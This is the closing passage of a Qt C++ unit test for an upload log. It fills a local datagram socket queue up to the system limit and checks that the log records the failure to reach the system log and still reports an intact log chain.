    // The socket's queue holds as many datagrams as the system lets it;
    // nobody reads it.
    QFile limit("/proc/sys/net/unix/max_dgram_qlen");
    QVERIFY(limit.open(QIODevice::ReadOnly));
    const int records = limit.readAll().trimmed().toInt() + 2;
    QVERIFY(records > 2);
    for (int i = 0; i < records; ++i) {
        QString error;
        QVERIFY2(UploadLog::append(log, recordOf("2026-12-14T09:41:07+01:00", "Conveyor", "started"), &error),
                 qPrintable(error));
    }
    QString error;
    const QList<QStringList> written = readCsv(readAll(log), &error);
    QCOMPARE(written.size(), records + 1);
    const QString notTold = "failed: " + folder.filePath("log") + reason;
    QCOMPARE(written.last().at(15), notTold);
    QCOMPARE(written.first().at(15), QStringLiteral("System log"));
    if (how == "full")
        QCOMPARE(written.at(1).at(15), QString());
    QCOMPARE(UploadHistory(log).chainSummary().finding.state, LogChain::Finding::Whole);
#endif
}

QTEST_GUILESS_MAIN(UploadLogTest)
#include "tst_uploadlog.moc"
